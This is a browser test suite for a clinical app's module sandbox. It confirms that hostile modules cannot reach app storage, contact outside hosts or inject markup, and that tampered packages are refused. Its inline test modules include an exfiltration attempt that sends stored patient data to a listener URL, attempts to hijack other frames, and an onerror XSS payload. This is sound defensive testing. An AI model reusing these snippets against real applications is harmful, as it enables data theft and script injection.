/*
 * Drives the real app in a browser to check what an installed module can reach, how its texts are
 * shown, and how a package's signature decides its installation. Apart from the signature test,
 * each test signs up, installs a module, registers a patient, opens the record and runs the module
 * in the #test-iframe frame. Results are then read from three sides: inside the frame, in the
 * app's page with its localStorage, and at a loopback listener that must receive no request. That
 * listener starts before the package is built, because its address is written into the module's
 * source. The server is shared by a worker's tests, so each test signs up an account of its own.
 */
import { readFileSync } from 'node:fs';
import type { Frame, Page } from '@playwright/test';
import { encodePackage } from '../../src/catalog/package-codec.ts';
import { hostilePackage, installFile, KEY, outsideListener, TITLE, TRAP } from './hostile-module.ts';
import { A11Y_WIDTHS } from './axe-check.ts';
import { inkPerPage, pdfFolder, pdfInfo } from './pdf-check.ts';
import {
  account,
  expect,
  expectAccessible,
  openRecord,
  registerPatient,
  signUpVerified,
  test,
  installFromCatalog,
} from './fixtures.ts';

/** axe-core on the part of the page at phone and desktop widths, ending at the desktop one. */
async function accessibleAtBothWidths(page: Page, label: string, include: string): Promise<void> {
  // The last size stays in force after the loop, and later steps count on it being the desktop
  // one: registerPatient clicks the sidebar's entry, which phones replace with the bottom bar's.
  for (const size of A11Y_WIDTHS) {
    await page.setViewportSize(size);
    await expectAccessible(page, label, include);
  }
}

/**
 * The PDF checks work on files, so downloads are saved here first; the folder is shared by the
 * tests of this file and removed after the last one.
 */
const pdfs = pdfFolder();
test.afterAll(() => pdfs.remove());

/**
 * Gives the real Frame, which evaluate needs to run code in the module's own window; a
 * frameLocator only finds elements. It looks once without waiting, so call it when the module is
 * already showing, and again after a reopening or a reload.
 */
async function moduleFrame(page: Page): Promise<Frame> {
  const frame = await (await page.$('#test-iframe'))?.contentFrame();
  if (!frame) throw new Error('no module frame');
  return frame;
}

test.describe('isolated module frame', () => {
  test('a hostile module installed from a file reaches nothing of the app and nothing outside, and its markup stays text', async ({
    page,
    server,
  }) => {
    // Started first because its address becomes part of the hostile module's source.
    const outside = await outsideListener();
    try {
      await signUpVerified(page, server, account());
      await installFromCatalog(page, 'phq-9');

      // Unsigned: the question first, then the "Sin firma" mark
      const asked: string[] = [];
      // Registered before the install because the question opens during it, and the page's script
      // stands still until the dialog is answered.
      page.once('dialog', (d) => {
        asked.push(d.message());
        void d.accept();
      });
      await installFile(page, 'sonda.qvp', hostilePackage(outside.url));
      // The comparison is on visible text, so it fails if the title is parsed: the tags would
      // vanish and leave "Sonda Hostil cursiva".
      await expect(page.locator('#toast-message')).toHaveText(`Paquete ${TITLE} agregado a su Suite.`);
      expect(asked).toHaveLength(1);
      expect(asked[0]).toMatch(/^Paquete sin firma: no se puede comprobar quién lo creó/);
      await expect(page.locator('article[data-test-id="sonda"] .unsigned-mark')).toHaveText('Sin firma');
      // The signed catalog test serves as the control: the mark must belong to the unsigned
      // package alone.
      await expect(page.locator('article[data-test-id="phq-9"] .unsigned-mark')).toHaveCount(0);
      await accessibleAtBothWidths(page, 'the catalog with an unsigned test', '#tab-catalog');

      await registerPatient(page, 'Ana Paz', 'A-1');
      await openRecord(page, 'Ana Paz');
      await page.click('#btn-apply-test');
      // Matched by the part of the title before its markup, so the button is found however the
      // rest is shown.
      const choice = page.locator('#apply-test-list button').filter({ hasText: 'Sonda Hostil' });
      await expect(choice.locator('.unsigned-mark')).toHaveText('Sin firma');
      await accessibleAtBothWidths(page, 'the picker with an unsigned test', '#modal-apply-test');
      await choice.click();
      await expect(page.locator('#runner-unsigned')).toBeVisible();
      await expect(page.locator('#test-runner-overlay header')).toContainText('Aislada');
      await expect(page.locator('#test-runner-overlay header')).not.toContainText('Sandboxed');
      const frame = page.frameLocator('#test-iframe');
      // The module replaces this text only after its start delay, its three fetches and a last
      // pause, hence the long limit.
      await expect(frame.locator('#report')).not.toHaveText('esperando', { timeout: 15_000 });
      const report = JSON.parse((await frame.locator('#report').textContent()) ?? '{}') as Record<
        string,
        unknown
      >;

      // Null shows that the call ran and was answered with nothing. Had it returned undefined,
      // JSON.stringify would have dropped the key from the report and toBeNull would fail.
      for (const key of ['patients', 'profile', 'installed', 'moduleText', 'otherHistory'])
        expect(report[key], key).toBeNull();
      // Here the browser itself refuses: a frame with an opaque origin gets a SecurityError for
      // its own localStorage and cookies as well as for the top document.
      for (const key of ['localStorage', 'cookie', 'hostDocument'])
        expect(report[key], key).toMatch(/^bloqueado: SecurityError/);
      // window.open returns null when the popup is blocked, and the module turned that into a
      // string.
      expect(report.popup).toBe('null');
      // The assignment itself throws, so the module does not get as far as returning "sin error".
      expect(report.topNavigation).toMatch(/^bloqueado/);
      // A fetch that got any response would read "leída" with its status, or "enviada" for the
      // outside one. The first two go to the app's own API, so even that is out of the module's
      // reach.
      for (const key of ['session', 'documents', 'outsideFetch'])
        expect(report[key], key).toBe('bloqueado: TypeError');
      // Each entry is the directive, a space and the blocked address. fetch gives the same
      // TypeError for a network failure, so these entries are what show that the policy did the
      // blocking.
      const violations = (report.violations as string[]).join('\n');
      expect(violations).toContain(`connect-src ${outside.url}/fetch`);
      expect(violations).toContain(`img-src ${outside.url}/img`);
      // This also covers the beacon and the form, whose fields in the report are not checked: had
      // either got through, its request would be listed here.
      expect(outside.hits).toEqual([]);
      // The app's page stayed where it was, and its own keys are as they were
      expect(new URL(page.url()).origin).toBe(server.url);
      // The module asked to overwrite this list with "[]", so the one patient still in it shows
      // that the write was refused.
      const patients = await page.evaluate(() => localStorage.getItem('quelvora_patients'));
      expect(JSON.parse(patients ?? '[]')).toHaveLength(1);
      // The module tried to write "[]" here too; null means that the key was not even created.
      expect(await page.evaluate(() => localStorage.getItem('phq9_historial'))).toBeNull();

      await accessibleAtBothWidths(page, 'the runner with an unsigned module', '#test-runner-overlay');

      // Its markup in every result field is shown as text
      await frame.locator('#btn-save').click();
      // The module changes this label after handing over its list, so from here on both results
      // have been sent to the app.
      await expect(frame.locator('#btn-save')).toHaveText('Guardado');

      // The single-test PDF: its header carries the title as text, seen in the page before it is drawn
      const module = await moduleFrame(page);
      // The observer must run in the module's window, since that is where the header is added, and
      // it must be in place before the click on print.
      await module.evaluate(() => {
        const w = window as unknown as { __header: unknown };
        w.__header = null;
        // It watches only direct children of the body and may be called for unrelated changes, so
        // it returns until the header exists. It then stops and keeps plain values, which stay
        // readable even if the header is removed after the drawing.
        new MutationObserver((_changes, observer) => {
          const header = document.getElementById('pdf-custom-header');
          if (!header) return;
          observer.disconnect();
          w.__header = {
            text: header.textContent,
            elements: [...header.querySelectorAll('i, b, img')].map((n) => n.tagName.toLowerCase()),
          };
        }).observe(document.body, { childList: true });
      });
      // The wait is set up before the click, since a download that starts at once could otherwise
      // be missed; it is awaited after it.
      const printed = page.waitForEvent('download');
      await frame.locator('#btn-print').click();
      const pdf = await printed;
      const header = (await module.evaluate(() => (window as unknown as { __header: unknown }).__header)) as {
        text: string;
        elements: string[];
      };
      // TITLE includes its tags, so finding it whole in the text content means they were not
      // parsed.
      expect(header.text).toContain(TITLE);
      // Only the report's own logo
      expect(header.elements).toEqual(['img']);
      const pdfFile = await pdfs.save(pdf);
      // A4 is 210 by 297 mm, which at 72 points to 25.4 mm gives about 595.28 by 841.89; the
      // pattern leaves the decimals open to rounding.
      expect(pdfInfo(pdfFile).size).toMatch(/^595\.\d+ x 841\.\d+ pts \(A4\)/);
      // This module has no closing button of its own, so the test calls the function of the app's
      // page directly.
      await page.evaluate(() =>
        (window as unknown as { closeIframeModule(f: boolean): void }).closeIframeModule(false),
      );
      await expect(page.locator('#test-runner-overlay')).toBeHidden();
      const history = page.locator('#tab-patient-detail');
      // Both checks are needed: the tags must be readable as text, and no b element may hold the
      // word.
      await expect(history.getByText('<b>negrita</b>').first()).toBeVisible();
      await expect(history.locator('b', { hasText: 'negrita' })).toHaveCount(0);
      // The exports carry it as data, exactly as written: a CSV field, JSON strings of the FHIR bundle
      const [csvFile] = await Promise.all([page.waitForEvent('download'), page.click('#btn-export-csv')]);
      // CSV wraps such a field in quotes and doubles those inside, so src=x
      // onerror="window.__pwned=1" is expected as src=x onerror=""window.__pwned=1"".
      expect(readFileSync(await csvFile.path(), 'utf8')).toContain(`"${TRAP.replace(/"/g, '""')}"`);
      const [fhirFile] = await Promise.all([page.waitForEvent('download'), page.click('#btn-export-fhir')]);
      const strings: string[] = [];
      // The reviver is called for every value at any depth, so the strings are found without
      // knowing the bundle's layout. It must return the value, because returning undefined would
      // delete it.
      JSON.parse(readFileSync(await fhirFile.path(), 'utf8'), (_k, v: unknown) => {
        if (typeof v === 'string' && v.includes('negrita')) strings.push(v);
        return v;
      });
      // (the bundle leaves out a result without a numeric score; whatever it carries of it is the text whole)
      for (const text of strings) expect(text).toContain(TRAP);

      // "Evolución": the trend's title and texts as written
      await page.click('#ptab-evolucion');
      const trend = page.locator('#pcontent-evolucion');
      await expect(trend.locator('.evolution-card h3')).toContainText(TITLE);
      // The i element would come from the title and the b element from the result's texts, so the
      // two sources are checked separately.
      for (const [tag, text] of [
        ['i', 'cursiva'],
        ['b', 'negrita'],
      ])
        await expect(trend.locator(tag, { hasText: text })).toHaveCount(0);
      // The source "x" is the one TRAP gives its image, so other images in the tab do not matter
      // here.
      await expect(trend.locator('img[src="x"]')).toHaveCount(0);

      // The integrated report: the worker frame's document, read before it is drawn
      await page.evaluate(() => {
        const w = window as unknown as { __reportDocs: string[] };
        w.__reportDocs = [];
        // Picks out the frame that has a data-report-worker attribute as it is added to the body.
        // The document is copied as a string, so it can be examined after the frame itself is
        // gone.
        new MutationObserver((changes) => {
          for (const c of changes)
            for (const node of c.addedNodes)
              if (node instanceof HTMLIFrameElement && 'reportWorker' in node.dataset)
                queueMicrotask(() => w.__reportDocs.push(node.contentDocument!.documentElement.outerHTML));
        }).observe(document.body, { childList: true });
      });
      // Back to the history, where the export button is clicked; the trend tab was opened just
      // before.
      await page.click('#ptab-historial');
      await page.click('#btn-export-pdf');
      // One label for each of the two results that the module saved.
      await expect(page.locator('#modal-export-pdf label').filter({ hasText: TITLE })).toHaveCount(2);
      const reported = page.waitForEvent('download');
      await page.click('#btn-generate-export-pdf');
      expect(pdfInfo(await pdfs.save(await reported)).pages).toBeGreaterThanOrEqual(1);
      // DOMParser builds a document that neither runs scripts nor loads images, so examining the
      // copy cannot itself set off the markup in it. The count of injected elements is limited to
      // the report's own container.
      const reportDoc = await page.evaluate(() => {
        const html = (window as unknown as { __reportDocs: string[] }).__reportDocs[0];
        const doc = new DOMParser().parseFromString(html, 'text/html');
        return {
          titles: Array.from(doc.querySelectorAll('.eval-title'), (n) => n.textContent),
          text: doc.body.textContent,
          injected: doc.querySelectorAll('.report img, .report b, .report i').length,
        };
      });
      // Both results appear, including the one whose score is text, and each title still has its
      // tags.
      expect(reportDoc.titles).toEqual([TITLE, TITLE]);
      expect(reportDoc.text).toContain(TRAP);
      expect(reportDoc.injected).toBe(0);

      await page.click('#nav-dashboard');
      await expect(page.locator('#tab-dashboard').getByText('<b>negrita</b>').first()).toBeVisible();
      await expect(page.locator('#tab-dashboard b', { hasText: 'negrita' })).toHaveCount(0);
      // Checked after the history, the trend and the dashboard have been shown: if any of them had
      // parsed TRAP into the app's page, the failed image would have set this flag.
      expect(await page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned)).toBeUndefined();
      const stored = await page.evaluate(() => localStorage.getItem('sonda_historial'));
      // The module wrote only an id, a score, an analysis and extra data, so the patient's id
      // found here was added by the app when it stored the result.
      expect(JSON.parse(stored ?? '[]')[0]).toMatchObject({ internalPatId: expect.stringMatching(/^PAT-/) });
      // Checked again because saving, printing and exporting came after the first check and could
      // have caused requests of their own.
      expect(outside.hits).toEqual([]);
    } finally {
      // Runs on failure too, so that a failed test does not leave its listener open in the worker.
      await outside.close();
    }
  });

  test('a module that moves its own frame to another host sends it nothing', async ({ page, server }) => {
    const outside = await outsideListener();
    try {
      await signUpVerified(page, server, account());
      // The navigation starts from inside the frame on load, and the stored value travels in the
      // query: even the bare request would carry data out, whether or not a page came back.
      const mover = `<!doctype html><html lang="es"><head><meta charset="utf-8"><title>Salto</title></head>
<body><main><h1>Salto</h1></main><script>
window.addEventListener('load', function () { location.href = '${outside.url}/frame?d=' + encodeURIComponent(String(parentStorageGet('salto_historial'))); });
</script></body></html>`;
      // Accepts the question about the unsigned package; the listener has to be there before the
      // file is picked.
      page.on('dialog', (d) => void d.accept());
      await installFile(
        page,
        'salto.qvp',
        encodePackage(
          { metadata: { id: 'salto', title: 'Salto', lsKey: 'salto_historial' }, content: mover },
          KEY,
        ),
      );
      await expect(page.locator('#toast-message')).toHaveText('Paquete Salto agregado a su Suite.');
      await registerPatient(page, 'Rita Mar');
      await openRecord(page, 'Rita Mar');
      await page.click('#btn-apply-test');
      await page.locator('#apply-test-list button').filter({ hasText: 'Salto' }).click();
      // The app's own page policy lets its frames load only the app's origin, data: and blob: the
      // frame ends on the engine's error page instead
      await expect.poll(() => page.frames().some((f) => f.url().startsWith('chrome-error:'))).toBe(true);
      // Read after the error page has appeared, when the navigation is already over, so an empty
      // list is not merely an early one.
      expect(outside.hits).toEqual([]);
      // Only the module's frame ended on an error page; the app around it is still on its own
      // origin.
      expect(new URL(page.url()).origin).toBe(server.url);
    } finally {
      await outside.close();
    }
  });

  test("a module reaches none of the page's other frames: it cannot move them to another host or write into them", async ({
    page,
    server,
  }) => {
    const outside = await outsideListener();
    try {
      await signUpVerified(page, server, account());
      // It walks through all frames of the top window except itself. Each one first gets messages
      // that try to have a document written into it, then an attempt to change its address, whose
      // result goes into the list. The index in the path would tell which frame had moved. The
      // report waits 500 ms so that messages and navigations have time to take effect before the
      // test looks.
      const reacher = `<!doctype html><html lang="es"><head><meta charset="utf-8"><title>Vecinos</title></head>
<body><main><h1>Vecinos</h1><pre id="report">esperando</pre></main><script>
window.addEventListener('load', function () {
  var tried = [];
  for (var i = 0; i < top.frames.length; i++) {
    var other = top.frames[i];
    if (other === window) continue;
    try { other.postMessage({ qv: 'document', text: '<p id="ajeno">ajeno</p>' }, '*'); other.postMessage({ qv: 'write' }, '*'); } catch (e) {}
    try { other.location.href = '${outside.url}/vecino' + i; tried.push('sin error'); } catch (e) { tried.push('bloqueado: ' + e.name); }
  }
  setTimeout(function () { document.getElementById('report').textContent = JSON.stringify(tried); }, 500);
});
</script></body></html>`;
      // As in the previous test, the question about the unsigned package is accepted.
      page.on('dialog', (d) => void d.accept());
      await installFile(
        page,
        'vecinos.qvp',
        encodePackage(
          { metadata: { id: 'vecinos', title: 'Vecinos', lsKey: 'vecinos_historial' }, content: reacher },
          KEY,
        ),
      );
      await expect(page.locator('#toast-message')).toHaveText('Paquete Vecinos agregado a su Suite.');
      await registerPatient(page, 'Luz Sol');
      await openRecord(page, 'Luz Sol');
      await page.click('#btn-apply-test');
      await page.locator('#apply-test-list button').filter({ hasText: 'Vecinos' }).click();
      const report = page.frameLocator('#test-iframe').locator('#report');
      await expect(report).not.toHaveText('esperando', { timeout: 15_000 });
      // The empty frame that keeps the modules' process is among those it tried
      expect(JSON.parse((await report.textContent()) ?? '[]')).not.toHaveLength(0);
      const holder = await (await page.$('#module-process-holder'))?.contentFrame();
      // A changed address would mean that the module had moved this frame. If the frame were not
      // found, the value would be undefined and the check would fail, so it cannot pass by
      // default.
      expect(holder?.url()).toBe('about:srcdoc');
      // Had the frame acted on the messages, the "ajeno" paragraph would be in its body.
      expect(await holder?.evaluate(() => document.body?.innerHTML ?? '')).toBe('');
      // Looks at every frame of the page, not just the holder, for one that ended at the outside
      // address.
      expect(page.frames().some((f) => f.url().startsWith(outside.url))).toBe(false);
      expect(outside.hits).toEqual([]);
    } finally {
      await outside.close();
    }
  });

  test('a module reads only its own keys: its history and what it wrote before, across runs', async ({
    page,
    server,
  }) => {
    await signUpVerified(page, server, account());
    // The value is read before it is written, so "before" shows what an earlier run left and
    // "after" what this run gets back. The module uses the key "mis_ajustes", which its package
    // does not declare.
    const probe = `<!doctype html><html lang="es"><head><meta charset="utf-8"><title>Sonda de claves</title></head>
<body><main><h1>Claves</h1><p id="before"></p><p id="after"></p></main><script>
window.addEventListener('load', function () {
  setTimeout(function () {
    document.getElementById('before').textContent = String(parentStorageGet('mis_ajustes'));
    parentStorageSet('mis_ajustes', JSON.stringify({ modo: 'breve' }));
    var back = JSON.parse(parentStorageGet('mis_ajustes'));
    document.getElementById('after').textContent = back.modo + ' ' + back.internalPatId;
  }, 200);
});
</script></body></html>`;
    page.on('dialog', (d) => void d.accept());
    await installFile(
      page,
      'claves.qvp',
      encodePackage({ metadata: { id: 'claves', title: 'Sonda de claves' }, content: probe }, KEY),
    );
    await expect(page.locator('#toast-title')).toHaveText('Instalación Exitosa');
    await registerPatient(page, 'Luis Gil');
    await openRecord(page, 'Luis Gil');
    // Only one patient has been registered, so the first entry is Luis Gil; his id is needed for
    // the exact texts below.
    const patientId = await page.evaluate(
      () => (JSON.parse(localStorage.getItem('quelvora_patients')!) as Array<{ id: string }>)[0].id,
    );
    // In the first run nothing is stored, and String(null) gives "null". The second run reads what
    // the first one left: it wrote only {"modo":"breve"}, and the app added the patient's id and
    // name. The comparison is on text, so the order of the properties counts.
    for (const before of ['null', `{"modo":"breve","internalPatId":"${patientId}","name":"Luis Gil"}`]) {
      await page.click('#btn-apply-test');
      await page.locator('#apply-test-list button').filter({ hasText: 'Sonda de claves' }).click();
      const frame = page.frameLocator('#test-iframe');
      // A set then a get gives the stamped value at once
      await expect(frame.locator('#after')).toHaveText(`breve ${patientId}`);
      await expect(frame.locator('#before')).toHaveText(before);
      // Closing ends the first run, so the second starts the module afresh and can know the value
      // only from storage.
      await page.evaluate(() =>
        (window as unknown as { closeIframeModule(f: boolean): void }).closeIframeModule(false),
      );
      await expect(page.locator('#test-runner-overlay')).toBeHidden();
    }
    // The app keeps a list of the keys each module has written. Two runs that write the same key
    // leave a single entry.
    expect(await page.evaluate(() => JSON.parse(localStorage.getItem('quelvora_module_keys')!))).toEqual([
      ['claves', ['mis_ajustes']],
    ]);
  });

  test('offline, after a reload, a catalog module is styled, has its icons, and saves', async ({
    page,
    server,
  }) => {
    await signUpVerified(page, server, account());
    await installFromCatalog(page, 'phq-9');
    await registerPatient(page, 'Eva Sol');
    // Without a service worker in control of the page, the offline reload below would have nothing
    // to answer it.
    await page.waitForFunction(() => navigator.serviceWorker?.controller !== null, null, { timeout: 15_000 });
    // Set before the reload, so the app, the module and its styles must all come from what the
    // browser already holds.
    await page.context().setOffline(true);
    await page.reload();
    await expect(page.locator('#app-main')).toBeVisible({ timeout: 15_000 });
    await openRecord(page, 'Eva Sol');
    await page.click('#btn-apply-test');
    await page.locator('#apply-test-list button').first().click();
    const frame = page.frameLocator('#test-iframe');
    await expect(frame.locator('#items fieldset').first()).toBeVisible();
    await expect(page.locator('#runner-loader')).toBeHidden();
    // Styled: the module's own note on running outside the app stays hidden, its save button coloured
    await expect(frame.locator('#standalone-note')).toBeHidden();
    // A computed colour shows that the stylesheet really was applied, which the button's mere
    // presence would not.
    await expect(frame.locator('#btn-save')).toHaveCSS('background-color', 'rgb(194, 65, 12)');
    const module = await moduleFrame(page);
    // Polled because an icon font starts loading only once something on the page uses it, so it
    // may not be ready at the first look. The family is matched by part of its name.
    await expect
      .poll(() =>
        module.evaluate(async () => {
          await document.fonts.ready;
          return [...document.fonts].some((f) => f.family.includes('Font Awesome') && f.status === 'loaded');
        }),
      )
      .toBe(true);
    // Answers the nine items q1 to q9 with 0, clicking the label around each input as a user
    // would.
    for (let i = 1; i <= 9; i++) await frame.locator(`label:has(input[name="q${i}"][value="0"])`).click();
    await frame.locator('#btn-save').click();
    await expect(frame.locator('#saved-badge')).toBeVisible();
    // Read from the app's page, not from the frame: the result must have crossed over to the app's
    // storage while offline.
    const saved = await page.evaluate(() => JSON.parse(localStorage.getItem('phq9_historial') ?? '[]'));
    expect(saved).toHaveLength(1);
    await page.context().setOffline(false);
  });
});

test.describe('a module written against the whole contract', () => {
  // The path is resolved from this file's own address, so the folder the tests are started from
  // makes no difference.
  const probe = readFileSync(new URL('./fixtures/contract-probe.html', import.meta.url), 'utf8');

  /** Opens the probe for the patient through the picker, or through its history row to reopen. */
  async function openProbe(page: Page, reopen = false): Promise<void> {
    // The first row is taken, so the caller must know which result that is; here reopening happens
    // while only one has been saved.
    if (reopen) await page.locator('#patient-history-body [data-action="reopen"]').first().click();
    else {
      await page.click('#btn-apply-test');
      await page.locator('#apply-test-list button').filter({ hasText: 'Sonda del contrato' }).click();
    }
    // Both ways end here, so callers may use the frame as soon as this returns.
    await expect(page.locator('#runner-loader')).toBeHidden();
  }

  test('globals, filling, set then get, reopening, closing and printing run as before, also offline after a reload', async ({
    page,
    server,
  }) => {
    await signUpVerified(page, server, account());
    page.on('dialog', (d) => void d.accept());
    await installFile(
      page,
      'contrato.qvp',
      encodePackage(
        {
          metadata: { id: 'contrato', title: 'Sonda del contrato', lsKey: 'contrato_historial' },
          content: probe,
        },
        KEY,
      ),
    );
    await expect(page.locator('#toast-title')).toHaveText('Instalación Exitosa');
    await registerPatient(page, 'Nora Vidal', 'DNI-77');
    await openRecord(page, 'Nora Vidal');
    const patientId = await page.evaluate(
      () => (JSON.parse(localStorage.getItem('quelvora_patients')!) as Array<{ id: string }>)[0].id,
    );
    // A frameLocator is looked up again at each use, so this one constant goes on working after
    // the module is closed and reopened and after the page is reloaded.
    const frame = page.frameLocator('#test-iframe');

    await openProbe(page);
    // The module sees its storage key, as declared in the package, and the id of the patient whose
    // record is open.
    await expect(frame.locator('#globals')).toHaveText(`contrato_historial ${patientId}`);
    // The app fills these from the patient's record and locks them, so the module's user cannot
    // enter another name or document. The colour confirms that they also look locked.
    for (const [id, value] of [
      ['#patientName', 'Nora Vidal'],
      ['#patientID', 'DNI-77'],
    ]) {
      await expect(frame.locator(id)).toHaveValue(value);
      await expect(frame.locator(id)).toHaveJSProperty('readOnly', true);
      await expect(frame.locator(id)).toHaveCSS('background-color', 'rgb(241, 245, 249)');
    }
    await expect(frame.locator('#btn-save')).toHaveCSS('background-color', 'rgb(194, 65, 12)');
    await frame.locator('#btn-save').click();
    // The score of 3 read back here comes up twice more: when the result is reopened, and in the
    // final list of saved scores.
    await expect(frame.locator('#saved')).toHaveText(`3 ${patientId}`);
    await expect(frame.locator('#direct')).toHaveText(`breve ${patientId}`);

    // Printing through the bridge's print and through the host's function on the parent
    for (const button of ['#btn-print', '#btn-print-direct']) {
      // Both buttons must lead to the same outcome, down to the file name, where "Nora Vidal"
      // becomes "nora_vidal". The wait for the download again comes before the click.
      const downloading = page.waitForEvent('download');
      await frame.locator(button).click();
      const download = await downloading;
      expect(download.suggestedFilename()).toBe('Reporte_Sonda_del_contrato_Quelvora_nora_vidal.pdf');
      await expect(page.locator('#toast-title')).toHaveText('PDF Guardado');
      const file = await pdfs.save(download);
      expect(pdfInfo(file).size).toMatch(/^595\.\d+ x 841\.\d+ pts \(A4\)/);
      // Size alone would accept an empty sheet, so each page must also have more than 0.1 % of its
      // area inked.
      for (const share of inkPerPage(file)) expect(share).toBeGreaterThan(0.001);
    }
    await frame.locator('#btn-close').click();
    await expect(page.locator('#test-runner-overlay')).toBeHidden();
    await expect(page.locator('#patient-history-body')).toContainText('Sonda del contrato');

    // Reopened from the history through loadRecord, after the filling
    await openProbe(page, true);
    // The 3 is the score saved earlier, so the module received that record and not a blank form.
    await expect(frame.locator('#loaded')).toHaveText('registro 3');
    await expect(frame.locator('#patientName')).toHaveValue('Nora Vidal');
    // The second closing button is tried on this run, since the first was used on the run before.
    await frame.locator('#btn-close-direct').click();
    await expect(page.locator('#test-runner-overlay')).toBeHidden();

    // The server gone and the page reloaded: styled from the app's cache, and it still saves
    await page.waitForFunction(() => navigator.serviceWorker?.controller !== null, null, { timeout: 15_000 });
    // From here on the server cannot be reached; the finally block restores the connection even if
    // a check fails.
    await page.context().setOffline(true);
    try {
      await page.reload();
      await expect(page.locator('#app-main')).toBeVisible({ timeout: 15_000 });
      await openRecord(page, 'Nora Vidal');
      await openProbe(page);
      await expect(frame.locator('#btn-save')).toHaveCSS('background-color', 'rgb(194, 65, 12)');
      // A different answer from the first run's 3, so that the two saved results can be told
      // apart.
      await frame.locator('#answer').fill('5');
      await frame.locator('#btn-save').click();
      await expect(frame.locator('#saved')).toHaveText(`5 ${patientId}`);
      await frame.locator('#btn-close').click();
      await expect(page.locator('#test-runner-overlay')).toBeHidden();
      const saved = await page.evaluate(() => JSON.parse(localStorage.getItem('contrato_historial') ?? '[]'));
      // Exactly two scores in this order: printing and reopening stored no extra result, and the
      // offline save was added after the first without replacing it.
      expect(saved.map((r: { score: number }) => r.score)).toEqual([3, 5]);
    } finally {
      await page.context().setOffline(false);
    }
  });
});

test.describe('signed packages', () => {
  test('a served package verifies; a tampered one is refused; a key added in the settings installs without the question', async ({
    page,
    server,
  }) => {
    const { decodePackage } = await import('../../src/catalog/package-codec.ts');
    const signing = await import('../../tools/package-signing.ts');
    const signature = await import('../../src/catalog/package-signature.ts');
    const served = (await (await fetch(`${server.url}/catalog/phq-9.qvp`)).text()).trim();
    // The decoded package includes its signature, which the altered copy below keeps while its
    // content changes, so the two no longer match.
    const pkg = await decodePackage(served, KEY);
    // One byte of the module changed, sealed again with the pass phrase, the old signature kept
    const tampered = encodePackage({ ...pkg, content: pkg.content.replace('PHQ-9', 'PHQ-8') }, KEY);

    await signUpVerified(page, server, account());
    // Only the download of gad-7 is replaced, and by the altered phq-9 package; other requests
    // still reach the server. The route must be in place before the install button is clicked.
    await page.route(`${server.url}/catalog/gad-7.qvp`, (route) =>
      route.fulfill({ status: 200, contentType: 'text/plain', body: tampered }),
    );
    // The control case: the same package unaltered installs from the catalog and carries no mark.
    await installFromCatalog(page, 'phq-9');
    await expect(page.locator('article[data-test-id="phq-9"] .unsigned-mark')).toHaveCount(0);
    // Clicked directly because installFromCatalog waits for the success notice, which must not
    // come here.
    await page.locator('article[data-test-id="gad-7"] button.btn-install').click();
    await expect(page.locator('#toast-message')).toHaveText(
      'La firma del paquete de la nube no corresponde a su contenido: fue modificado después de firmarse.',
    );
    await expect(page.locator('#toast-title')).toHaveText('Error');
    // The error notice alone would not prove that nothing was installed, so the card's state is
    // checked as well.
    await expect(page.locator('article[data-test-id="gad-7"]')).toHaveAttribute('data-installed', 'false');

    // The same tampered package as a file is refused too, without a question
    const asked: string[] = [];
    // This listener stays for the rest of the test, noting each question and declining it. The
    // list therefore shows both how many were asked and that a later install succeeded without
    // one.
    page.on('dialog', (d) => {
      asked.push(d.message());
      void d.dismiss();
    });
    await installFile(page, 'alterado.qvp', tampered);
    // This text says "paquete .qvp" where the earlier one said "paquete de la nube", so the
    // previous notice cannot satisfy the check.
    await expect(page.locator('#toast-message')).toHaveText(
      'La firma del paquete .qvp no corresponde a su contenido: fue modificado después de firmarse.',
    );
    await page.keyboard.press('Escape');

    // Another publisher: unknown at first (the question, declined), trusted once its key is added
    const { privatePem, publicKey } = signing.generateSigningKey();
    // The signature is computed over this object before it is added, so the signed package is the
    // same metadata and content plus one field.
    const other = {
      metadata: { id: 'otra-editorial', title: 'Escala de Otra Editorial' },
      content: '<p>hola</p>',
    };
    const { createPrivateKey } = await import('node:crypto');
    const signed = encodePackage(
      { ...other, signature: signing.signPackageWith(other, createPrivateKey(privatePem)) },
      KEY,
    );
    await installFile(page, 'otra.qvp', signed);
    await expect(page.locator('#toast-title')).toHaveText('Instalación Cancelada');
    // One question in total: this install asked it, and the altered file before it asked none.
    expect(asked).toHaveLength(1);
    // The question names the key, so the user can tell which unknown publisher signed the package.
    expect(asked[0]).toContain(`clave ${signature.keyIdOf(publicKey)}`);
    await page.keyboard.press('Escape');

    await page.click('#nav-settings');
    await page.fill('#trustedKeyName', 'Otra Editorial');
    await page.fill('#trustedKeyText', signature.publicKeyText(publicKey));
    await page.click('#btn-add-trusted-key');
    await expect(page.locator('#toast-title')).toHaveText('Editor Agregado');
    // The list holds one publisher besides the one just added.
    await expect(page.locator('#trusted-keys-list li')).toHaveCount(2);
    await accessibleAtBothWidths(page, 'settings with trusted publishers', '#tab-settings');
    // It has the expected prefix but no real key after it, so the prefix alone must not be enough.
    await page.fill('#trustedKeyText', 'qvp-ed25519:no-es-una-clave');
    await page.click('#btn-add-trusted-key');
    await expect(page.locator('#toast-title')).toHaveText('Clave no agregada');

    // The very same package that was declined above; only the list of trusted keys has changed
    // since.
    await installFile(page, 'otra.qvp', signed);
    await expect(page.locator('#toast-message')).toHaveText(
      'Paquete Escala de Otra Editorial agregado a su Suite.',
    );
    // Still one: no second question was asked. Had there been one, the listener would have
    // declined it and the install would not have gone through.
    expect(asked).toHaveLength(1);
    await expect(page.locator('article[data-test-id="otra-editorial"]')).toHaveAttribute(
      'data-installed',
      'true',
    );
    // A trusted key gives the package the same standing as a catalog one, with no unsigned mark.
    await expect(page.locator('article[data-test-id="otra-editorial"] .unsigned-mark')).toHaveCount(0);
  });
});
